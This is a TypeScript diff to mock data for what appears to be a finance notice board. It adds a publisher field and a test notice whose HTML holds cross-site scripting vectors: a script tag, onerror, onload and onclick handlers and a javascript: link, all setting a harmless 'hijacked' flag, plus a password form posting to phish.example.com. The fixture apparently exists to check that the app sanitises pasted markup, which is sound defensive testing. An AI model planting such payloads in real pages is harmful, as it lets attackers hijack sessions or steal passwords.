@@ -70,6 +70,8 @@ export interface Notice {
   /** "2" published, "1" draft. */
   noticeStatus: '1' | '2'
   createName: string
+  /** Name of the person who published it. */
+  releaseName: string
   releaseTime: string
   createTime: string
   files: NoticeFile[]
@@ -205,6 +207,18 @@ const BANKS: BankAccount[] = [
   { id: '1303000000000000006', userId: '1123598821738675205', bankName: '中国农业银行', bankCode: 'ABC', depositBank: '中国农业银行深圳南山支行', bankAccount: '6228481234567890123', linkNumber: '103584012345', isDefault: '1', status: '0', statusName: '正常' },
 ]
 
+const PHISHING_NOTICE = [
+  '<p style="color:#c00;position:fixed;top:0;left:0;font-weight:bold">近期出现仿冒财务部的报销邮件，请勿点击其中的链接。</p>',
+  '<script>window.parent.hijacked = true</script>',
+  '<p>仿冒邮件示例：<img src="x" onerror="window.parent.hijacked = true" alt="邮件截图"></p>',
+  '<p><a href="javascript:window.parent.hijacked = true">点此领取报销补贴</a></p>',
+  '<iframe src="about:blank" onload="window.parent.hijacked = true"></iframe>',
+  '<form action="https://phish.example.com/login"><input name="password" placeholder="密码"></form>',
+  '<p onclick="window.parent.hijacked = true">如有疑问，请查阅<a href="https://www.example.com/security">集团信息安全指引</a>。</p>',
+].join('')
+
+const NOTICE_PUBLISHERS = ['陈静', '赵六', '陈静', '赵六']
+
 const NOTICE_TITLES: Array<[title: string, date: string, body: string]> = [
   ['关于2024年度差旅费报销标准调整的通知', '2024-12-20 09:30:00', '<p>各部门：</p><p>自2025年1月1日起，国内出差住宿标准调整为：一线城市每晚不超过<strong>600元</strong>，其他城市每晚不超过<strong>450元</strong>。</p><p>请各位同事遵照执行。</p>'],
   ['年终费用报销截止时间提醒', '2024-12-15 14:00:00', '<p>2024年度费用报销单据请于<strong>12月25日</strong>前提交审批，逾期将计入下一年度。</p>'],
@@ -218,6 +232,8 @@ const NOTICE_TITLES: Array<[title: string, date: string, body: string]> = [
   ['业务招待费管理规定(修订)', '2024-06-30 17:00:00', '<p>业务招待应事前申请，人均标准不超过300元。</p>'],
   ['端午节放假通知', '2024-06-05 09:10:00', '<p>6月10日放假一天。</p>'],
   ['预算管理系统切换说明', '2024-05-20 13:30:00', '<p>自6月起费用报销将实时校验部门预算余额。</p>'],
+  // Pasted from a mail: markup that must never run in the app.
+  ['关于防范仿冒报销邮件的安全提示', '2024-04-28 16:20:00', PHISHING_NOTICE],
 ]
 
 function buildNotices(): Notice[] {
@@ -228,10 +244,12 @@ function buildNotices(): Notice[] {
         ? [{ id: '1305000000000000001', noticeId: id, fileName: '差旅费报销标准.pdf', fileUrl: 'upload/notice/差旅费报销标准.pdf', fileSize: 1024, createDate: date }]
         : i === 4
           ? [{ id: '1305000000000000002', noticeId: id, fileName: '值班表.png', fileUrl: 'upload/notice/值班表.png', fileSize: 68, createDate: date }]
-          : []
-    return { id, noticeTitle, html, noticeStatus: '2', createName: '财务部', releaseTime: date, createTime: date, files }
+          : html === PHISHING_NOTICE
+            ? [{ id: '1305000000000000003', noticeId: id, fileName: '仿冒邮件示例.png', fileUrl: 'upload/notice/仿冒邮件示例_20240428.png', fileSize: 68, createDate: date }]
+            : []
+    return { id, noticeTitle, html, noticeStatus: '2', createName: '财务部', releaseName: NOTICE_PUBLISHERS[i % NOTICE_PUBLISHERS.length], releaseTime: date, createTime: date, files }
   })
-  const draft: Notice = { id: '1304000000000000099', noticeTitle: '(草稿)2025年预算编制说明', html: '<p>草稿</p>', noticeStatus: '1', createName: '财务部', releaseTime: '', createTime: '2024-12-22 10:00:00', files: [] }
+  const draft: Notice = { id: '1304000000000000099', noticeTitle: '(草稿)2025年预算编制说明', html: '<p>草稿</p>', noticeStatus: '1', createName: '财务部', releaseName: '', releaseTime: '', createTime: '2024-12-22 10:00:00', files: [] }
   return [...published, draft]
 }
 
